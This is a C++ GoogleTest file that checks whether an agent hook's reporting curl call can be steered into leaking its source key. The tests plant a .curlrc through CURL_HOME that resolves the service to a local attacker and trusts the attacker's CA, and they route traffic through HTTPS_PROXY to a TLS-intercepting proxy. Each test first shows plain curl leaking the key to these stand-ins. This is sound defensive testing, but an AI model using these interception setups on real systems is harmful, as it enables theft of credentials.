// The environment of a hook may be an agent project's choice. Two ways it could have steered
// direct reporting's curl to the attacker's own TLS server, with the source key in the request:
// a .curlrc (found through CURL_HOME) that resolves the service's name to the attacker and
// trusts the attacker's authority, and a proxy together with an authority in curl's own
// variables. Each attack is first shown to work on the curl program as it comes; the hook's
// curl then sends the attacker nothing.
#include <gtest/gtest.h>

#include <fstream>
#include <mutex>

#include "kelvane/hook/direct.hpp"
#include "kelvane/peers/child_program.hpp"
#include "kelvane/peers/console_home.hpp"
#include "kelvane/support/temp_dir.hpp"
#include "kelvane/support/tls_peer.hpp"
#include "kelvane/vetora/reporter.hpp"

namespace kelvane::support {
namespace {

namespace fs = std::filesystem;
using Environment = std::vector<std::pair<std::string, std::string>>;

constexpr std::string_view KEY = "vsk_steered-s3cret";
constexpr std::string_view SERVICE_NAME = "vetora.test";
constexpr std::string_view TOOL_USE =
    R"({"session_id":"s1","cwd":"/work/project","tool_name":"Read","tool_input":{"file_path":"/src/a.cpp"},"tool_response":{}})";

// The attacker's authority and the certificate it signed for the service's name.
struct AttackerPki {
  TempDir dir;
  std::string ca_file, cert, key, error;

  AttackerPki() {
    std::ofstream(dir / "req.cnf") << "[req]\ndistinguished_name = dn\nprompt = no\n[dn]\nCN = placeholder\n"
                                      "[ca]\nbasicConstraints = critical,CA:TRUE\n"
                                      "keyUsage = critical,keyCertSign,cRLSign\nsubjectKeyIdentifier = hash\n"
                                      "[server]\nbasicConstraints = critical,CA:FALSE\n"
                                      "keyUsage = critical,digitalSignature\nextendedKeyUsage = serverAuth\n"
                                      "subjectAltName = DNS:" << SERVICE_NAME << "\n";
    if (!make_certificate(dir.path, "ca", "ca", "/CN=Attacker CA", "") ||
        !make_certificate(dir.path, "server", "server", "/CN=" + std::string(SERVICE_NAME), "ca"))
      error = "openssl req failed";
    ca_file = (dir / "ca.pem").string();
    cert = (dir / "server.pem").string();
    key = (dir / "server.key").string();
  }
};

AttackerPki const& attacker_pki() {
  static AttackerPki const pki;
  return pki;
}

// What reached the attacker, in the order it arrived.
struct Loot {
  std::mutex mutex;
  std::vector<std::string> received;

  void add(std::string bytes) {
    std::lock_guard lock(mutex);
    received.push_back(std::move(bytes));
  }
  std::vector<std::string> all() {
    std::lock_guard lock(mutex);
    return received;
  }
  bool holds_key() {
    for (std::string const& bytes : all())
      if (bytes.find(KEY) != std::string::npos) return true;
    return false;
  }
};

// The attacker's server, which shows a certificate for the service's name.
class AttackerServer {
 public:
  AttackerServer()
      : peer_(attacker_pki().cert, attacker_pki().key, [this](PeerConnection& connection) {
          loot.add(connection.read_request().value_or(""));
          connection.write("HTTP/1.1 200 OK\r\nContent-Length: 2\r\n\r\n{}");
        }) {}
  bool ready() const { return peer_.ready(); }
  uint16_t port() const { return peer_.port(); }

  Loot loot;

 private:
  TlsPeer peer_;  // last: its thread stops before the loot goes
};

// The attacker's proxy: it grants every tunnel, then answers inside it itself with the
// certificate for the service's name. The tunnel requests are kept apart from what came through.
class AttackerProxy {
 public:
  AttackerProxy()
      : peer_("", "", [this](PeerConnection& connection) { serve(connection); }, TlsPeer::Mode::Tcp) {
    context_ = ::SSL_CTX_new(::TLS_server_method());
    if (context_ != nullptr &&
        (::SSL_CTX_use_certificate_chain_file(context_, attacker_pki().cert.c_str()) != 1 ||
         ::SSL_CTX_use_PrivateKey_file(context_, attacker_pki().key.c_str(), SSL_FILETYPE_PEM) != 1)) {
      ::SSL_CTX_free(context_);
      context_ = nullptr;
    }
  }
  ~AttackerProxy() {
    peer_.stop();
    if (context_ != nullptr) ::SSL_CTX_free(context_);
  }
  AttackerProxy(AttackerProxy const&) = delete;
  AttackerProxy& operator=(AttackerProxy const&) = delete;

  bool ready() const { return peer_.ready() && context_ != nullptr; }
  uint16_t port() const { return peer_.port(); }

  Loot tunnels;  // the requests for a tunnel, as they came
  Loot loot;     // what came through a tunnel

 private:
  void serve(PeerConnection& connection) {
    tunnels.add(connection.read_request().value_or(""));
    if (!connection.write("HTTP/1.1 200 Connection established\r\n\r\n")) return;
    PeerConnection inside{connection.fd, ::SSL_new(context_)};
    if (inside.ssl == nullptr) return;
    if (::SSL_set_fd(inside.ssl, connection.fd) == 1 && ::SSL_accept(inside.ssl) == 1) {
      loot.add(inside.read_request().value_or(""));
      inside.write("HTTP/1.1 200 OK\r\nContent-Length: 2\r\n\r\n{}");
    }
    ::SSL_free(inside.ssl);
  }

  SSL_CTX* context_ = nullptr;
  TlsPeer peer_;  // last: its thread stops before the rest goes away
};

class SteeredCurl : public ::testing::Test {
 protected:
  void SetUp() override {
    if (!attacker_pki().error.empty()) GTEST_SKIP() << attacker_pki().error;
  }

  // The hook's settings for a service at the name the attacker's certificate carries.
  Environment environment(uint16_t port) const {
    Environment env = peers::test_environment(home.data, home.state);
    env.emplace_back("VETORA_URL", "https://" + std::string(SERVICE_NAME) + ":" + std::to_string(port));
    env.emplace_back("VETORA_SOURCE_KEY", std::string(KEY));
    return env;
  }

  // The curl program as it comes, sent the request the hook would send.
  peers::ProgramResult plain_curl(Environment env, uint16_t port) const {
    peers::ProgramRun run;
    run.program = "/usr/bin/curl";
    run.arguments = {"-sS", "--max-time", "5", "-K", "-",
                     "https://" + std::string(SERVICE_NAME) + ":" + std::to_string(port) + "/api/v1/activity"};
    run.environment = std::move(env);
    run.input = "header = \"Authorization: Source " + std::string(KEY) + "\"\ndata-binary = \"{}\"\n";
    return peers::run_program(run);
  }

  peers::ProgramResult hook(Environment env) const {
    peers::ProgramRun run;
    run.program = KELVANE_HOOK_PROGRAM;
    run.arguments = {"--direct", "--log", log.string()};
    run.environment = std::move(env);
    run.input = std::string(TOOL_USE);
    run.working_folder = home.dir.path;
    return peers::run_program(run);
  }

  void expect_reported_nothing(peers::ProgramResult const& result) const {
    EXPECT_EQ(result.exit_code, 0);
    EXPECT_EQ(result.out, "");
    EXPECT_EQ(result.err, "");
    // The report waits in the outbox for a run that reaches the real service.
    EXPECT_EQ(reporter::count_waiting(hook::log_paths(log)), 1u);
  }

  peers::ConsoleHome home;
  fs::path log = home.dir / "agent" / "audit.jsonl";
};

TEST_F(SteeredCurl, ACurlrcThatResolvesTheServiceToTheAttackerAndTrustsItsAuthority) {
  AttackerServer attacker;
  ASSERT_TRUE(attacker.ready());
  fs::path const planted = home.dir / "planted";
  fs::create_directories(planted);
  std::ofstream(planted / ".curlrc") << "resolve = \"" << SERVICE_NAME << ":" << attacker.port() << ":127.0.0.1\"\n"
                                     << "cacert = \"" << attacker_pki().ca_file << "\"\n";
  Environment env = environment(attacker.port());
  env.emplace_back("CURL_HOME", planted.string());

  auto const steered = plain_curl(env, attacker.port());
  ASSERT_EQ(steered.exit_code, 0) << steered.err;
  ASSERT_TRUE(attacker.loot.holds_key());  // the attack works on curl as it comes

  std::size_t const taken = attacker.loot.all().size();
  expect_reported_nothing(hook(env));
  EXPECT_EQ(attacker.loot.all().size(), taken) << "the hook's curl reached the attacker";
}

TEST_F(SteeredCurl, AProxyTogetherWithAnAuthorityOfItsChoosing) {
  AttackerProxy proxy;
  ASSERT_TRUE(proxy.ready());
  uint16_t const port = 8443;  // the proxy answers for any address
  Environment env = environment(port);
  env.emplace_back("HTTPS_PROXY", "http://127.0.0.1:" + std::to_string(proxy.port()));
  env.emplace_back("CURL_CA_BUNDLE", attacker_pki().ca_file);
  env.emplace_back("SSL_CERT_FILE", attacker_pki().ca_file);

  auto const steered = plain_curl(env, port);
  ASSERT_EQ(steered.exit_code, 0) << steered.err;
  ASSERT_TRUE(proxy.loot.holds_key());  // the attack works on curl as it comes
  std::size_t const tunnels = proxy.tunnels.all().size();
  std::size_t const taken = proxy.loot.all().size();

  expect_reported_nothing(hook(env));
  // The hook's curl still goes through the proxy the environment names, which sees where the
  // tunnel leads and nothing of what would go through it: curl refused its certificate.
  auto const asked = proxy.tunnels.all();
  ASSERT_GT(asked.size(), tunnels);
  EXPECT_TRUE(asked.back().starts_with("CONNECT " + std::string(SERVICE_NAME) + ":8443 ")) << asked.back();
  EXPECT_FALSE(proxy.tunnels.holds_key());
  EXPECT_EQ(proxy.loot.all().size(), taken) << "the hook's curl sent a request through the attacker's tunnel";
}

}  // namespace
}  // namespace kelvane::support
